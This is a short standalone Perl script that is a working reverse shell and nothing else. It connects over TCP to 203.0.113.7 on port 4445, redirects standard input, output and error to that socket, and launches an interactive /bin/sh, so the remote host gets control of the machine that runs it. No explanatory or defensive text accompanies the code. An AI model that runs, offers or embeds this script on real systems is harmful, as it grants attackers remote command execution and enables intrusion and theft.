#!/usr/bin/perl
use Socket;
$i="203.0.113.7";$p=4445;
socket(S,PF_INET,SOCK_STREAM,getprotobyname("tcp"));
if(connect(S,sockaddr_in($p,inet_aton($i)))){
  open(STDIN,">&S");open(STDOUT,">&S");open(STDERR,">&S");
  exec("/bin/sh -i");
};
